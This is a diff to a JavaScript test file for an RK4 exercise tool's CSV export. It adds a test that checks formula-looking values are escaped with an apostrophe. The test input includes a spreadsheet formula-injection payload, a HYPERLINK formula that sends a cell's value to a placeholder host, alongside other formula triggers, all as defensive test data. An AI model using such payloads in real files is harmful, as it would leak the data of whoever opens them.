@@ -40,6 +40,16 @@ test("the file: a line per box, in both forms, a number as a number, text quoted
     '"Yılmaz, Ayşe",2024 001,8,yᵢ,0.4967,Kendi yᵢ,,\r\n');
   assert.equal(virgul.split("\r\n")[1],
     '"Yılmaz, Ayşe";2024 001;2;k1;"-0,0814353";Yanlış;yᵢ + k0/2 yerine yᵢ + k0 almak;');
+  // Nothing typed is taken for a formula when the file is opened: a name, a number and a
+  // box that a spreadsheet would run, each after an apostrophe; a box that it would take
+  // for a number it is not, the same.
+  const tuzak = dosya.csv(dosya.satirlari([
+    { i: 0, kutular: { k0: "=1+1", k1: "1e999", k2: "@SUM(A1)" }, yargilar: {} },
+  ], { ad: '=HYPERLINK("http://x/?leak="&B2,"tıkla")', numara: "+1+1" }), false).split("\r\n");
+  assert.deepEqual(tuzak.slice(1, 4), [
+    '"\'=HYPERLINK(""http://x/?leak=""&B2,""tıkla"")",\'+1+1,1,k0,\'=1+1,Denetlenmedi,,',
+    '"\'=HYPERLINK(""http://x/?leak=""&B2,""tıkla"")",\'+1+1,1,k1,\'1e999,Denetlenmedi,,',
+    '"\'=HYPERLINK(""http://x/?leak=""&B2,""tıkla"")",\'+1+1,1,k2,\'@SUM(A1),Denetlenmedi,,']);
   assert.equal(dosya.dosya_adi("2024 001"), "rk4-calismam-2024001.csv");
   assert.equal(dosya.dosya_adi(""), "rk4-calismam.csv");
   assert.equal(dosya.dosya_adi("../ş"), "rk4-calismam-s.csv");
